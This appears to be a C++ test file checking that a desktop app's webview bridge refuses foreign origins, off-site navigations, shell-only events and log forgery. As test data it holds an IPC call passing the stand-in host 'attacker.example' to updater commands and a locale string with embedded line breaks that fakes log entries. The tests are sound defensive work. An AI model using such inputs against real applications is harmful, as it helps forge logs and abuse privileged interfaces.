      EXPECT_EQ(await_value(app, "window.__APP_IPC__.invoke('" + command +
                                     "', {channel: 'nightly', url: 'https://attacker.example/'})"),
                (Json{{"rejected", "command " + command + " not allowed for the page " + page}}));
    }
  });
  EXPECT_THAT(opened(), testing::IsEmpty());
  EXPECT_THAT(test_support::read_file(state_path()), testing::Not(testing::HasSubstr("nightly")));
}

TEST_F(BridgePageGui, ForeignTopDocumentsGetNoPageObjectAndNoBridge) {
  const std::map<std::string, std::string> pages{{"page.html", "<!doctype html><title>Foreign</title><p>foreign</p>"}};
  // Other loopback addresses on the backend's own port (any local program may listen there), and
  // another address on another port.
  const OtherOriginServer same_port_v4(pages, {.host = "127.0.0.2", .port = backend_port()});
  const OtherOriginServer same_port_v6(pages, {.host = "::1", .port = backend_port()});
  const OtherOriginServer other_port(pages, {.host = "127.0.0.2"});
  for (const auto* server : {&same_port_v4, &same_port_v6, &other_port}) {
    ASSERT_TRUE(server->started());
  }
  run([&](const framework::AppHandle& app) {
    ASSERT_TRUE(await_dashboard(app));
    for (const auto* server : {&same_port_v4, &same_port_v6, &other_port}) {
      const std::string page = server->origin() + "/page.html";
      ASSERT_TRUE(app.get_window("main")->navigate(page));
      ASSERT_TRUE(await_true(app, "document.title === 'Foreign' && document.readyState === 'complete'")) << page;
      // The shell has had its say on the finished load.
      ASSERT_TRUE(await_log("page-load finished: " + page));
      EXPECT_EQ(eval(app, "[typeof window.__APP_IPC__, typeof window.velmoraDesktop, typeof window.velmoraAppUpdater,"
                          " typeof (window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.appIpc),"
                          " typeof window.__APP_IPC_NATIVE__]"),
                (Json{"undefined", "undefined", "undefined", "undefined", "undefined"}))
          << page;
    }
  });
}

TEST_F(BridgePageGui, TopNavigationsLeavingTheCoveredPagesOpenInTheSystemBrowser) {
  const OtherOriginServer foreign({}, {.host = "127.0.0.2"});
  ASSERT_TRUE(foreign.started());
  // A covered page (another port) whose redirect leaves for the foreign origin.
  const OtherOriginServer redirecting({}, {.redirect_to = foreign.origin() + "/redirected"});
  ASSERT_TRUE(redirecting.started());
  run([&](const framework::AppHandle& app) {
    ASSERT_TRUE(await_dashboard(app));
    const auto mark = eval(app, "window.__documentMark");
    const struct {
      std::string script;  // run in the dashboard
      std::string target;  // where the navigation would go
      bool opened;         // http(s): opened in the system browser
    } rows[] = {
        {"location.href = " + Json(foreign.origin() + "/self").dump(), foreign.origin() + "/self", true},
        {"location.href = " + Json(redirecting.origin() + "/go").dump(), foreign.origin() + "/redirected", true},
        {"location.href = 'data:text/html,<title>data</title>'", "data:text/html,<title>data</title>", false},
        // It would commit at once: the dashboard must not be replaced, nor loaded again.
        {"location.href = 'about:blank'", "about:blank", false},
    };
    std::size_t opened_before = 0;
    for (const auto& row : rows) {
      ASSERT_TRUE(eval(app, row.script + "; 1")) << row.script;
      const std::string refused = "navigation of window main away from the covered pages refused: " + row.target;
      ASSERT_TRUE(await_log(refused)) << row.target;
      if (row.opened) {
        ASSERT_TRUE(test_support::wait_until([&] { return opened().size() == opened_before + 1; })) << row.target;
        EXPECT_EQ(opened().back(), row.target);
        opened_before += 1;
      }
      EXPECT_EQ(eval(app, "window.__documentMark"), mark) << row.target;
      EXPECT_EQ(eval(app, "location.href"), Json(backend_url)) << row.target;
      EXPECT_EQ(await_value(app, "window.velmoraDesktop.isDesktopRuntime()"), Json(true)) << row.target;
      EXPECT_EQ(std::ranges::count(log(), refused), 1) << row.target;
    }
    EXPECT_EQ(opened().size(), 2u);
    // Same-origin navigations load.
    ASSERT_TRUE(eval(app, "location.href = " + Json(backend_url + "?same").dump() + "; 1"));
    ASSERT_TRUE(await_true(app, "location.search === '?same' && document.readyState === 'complete' && !!window.velmoraDesktop"));
    EXPECT_NE(eval(app, "window.__documentMark"), mark);
  });
}

// A covered page whose frame navigates every millisecond: while the shell's own load of another
// page is on its way (all the longer when a new site needs a new web process), the old page keeps
// asking for navigations of its own. Rows: a foreign page the shell asks for itself (another site)
// and the dashboard (the same site).
constexpr std::string_view BUSY_PAGE = R"html(<!doctype html><title>Busy</title><iframe id="f" src="/frame.html"></iframe><script>
  var n = 0;
  setInterval(function () { document.getElementById("f").src = "/frame.html?" + (++n); }, 1);
</script>)html";

TEST_F(BridgePageGui, TheShellsOwnLoadsStayItsOwnWhileTheOldPageNavigates) {
  const OtherOriginServer covered({{"busy.html", std::string(BUSY_PAGE)}, {"frame.html", "<!doctype html>frame"}});
  const OtherOriginServer foreign({{"plain.html", "<!doctype html><title>Plain</title>"}}, {.host = "127.0.0.2"});
  ASSERT_TRUE(covered.started());
  ASSERT_TRUE(foreign.started());
  run([&](const framework::AppHandle& app) {
    ASSERT_TRUE(await_dashboard(app));
    const std::string rows[] = {foreign.origin() + "/plain.html", backend_url + "?again"};
    for (int t = 0; t < 8; ++t) {
      for (const auto& target : rows) {
        ASSERT_TRUE(app.get_window("main")->navigate(covered.origin() + "/busy.html"));
        ASSERT_TRUE(await_true(app, "location.pathname === '/busy.html' && document.readyState === 'complete'")) << t;
        ASSERT_TRUE(app.get_window("main")->navigate(target));
        ASSERT_TRUE(await_true(app, "location.href === " + Json(target).dump() + " && document.readyState === 'complete'"))
            << t << " " << target << "; the desktop log: " << testing::PrintToString(log());
      }
    }
  });
  EXPECT_THAT(opened(), testing::IsEmpty()) << "the desktop log: " << testing::PrintToString(log());
  // No frame's navigation is reported as the window's load.
  EXPECT_THAT(log(), testing::Not(testing::Contains(testing::HasSubstr("/frame.html"))));
}

TEST_F(BridgePageGui, PageTextCannotForgeLogLinesNorSendTheShellsEvents) {
  run([&](const framework::AppHandle& app) {
    ASSERT_TRUE(await_dashboard(app));
    // A locale with line breaks reaches the log as one line.
    const std::string forged = "x\n[2025-01-01 00:00:00.000 +0000] [shutdown] forged\r\n[2025-01-01 00:00:00.000 +0000] [startup] forged";
    ASSERT_TRUE(eval(app, "localStorage.setItem('velmora-locale', " + Json(forged).dump() + "); 1"));
    ASSERT_TRUE(await_log("unsupported shell locale '" + logging::escape_line_breaks(forged) + "'; clearing cached locale"));
    for (const auto& line : test_support::split_lines(test_support::read_file(m_scratch.path() / "desktop.log"))) {
      const auto entry = test_support::parse_log_line(line);
      ASSERT_TRUE(entry) << line;
      EXPECT_FALSE(entry->message.starts_with("forged")) << line;
    }

    // The shell's events cannot be sent by the page; its own can.
    ASSERT_TRUE(eval(app, "window.velmoraDesktop.onTrayRestartBackend(() => {}); 1"));
    for (const std::string command : {"emit", "emit_to"}) {
      for (const std::string event : {"velmora://tray-restart-backend", "velmora://app-update-progress"}) {
        EXPECT_EQ(await_value(app, "window.__APP_IPC__.invoke('plugin:event|" + command + "', {event: '" + event +
                                       "', target: 'main', payload: 1e308})"),
                  (Json{{"rejected", "event `" + event + "` is sent by the application only"}}))
            << command << " " << event;
      }
    }
    EXPECT_EQ(await_value(app, "window.__APP_IPC__.invoke('plugin:event|emit', {event: 'dashboard://own', payload: 1})"), Json());
    // The shell's next tray restart still reaches the page.
    ASSERT_TRUE(app.run_on_main_thread([app] { (void)app.emit("velmora://tray-restart-backend", 5); }));
    EXPECT_TRUE(await_true(app, "window.__velmoraDesktopTrayRestartState.lastToken === 5"))
        << eval(app, "window.__velmoraDesktopTrayRestartState.lastToken").value_or(Json()).dump();
  });
}

}  // namespace
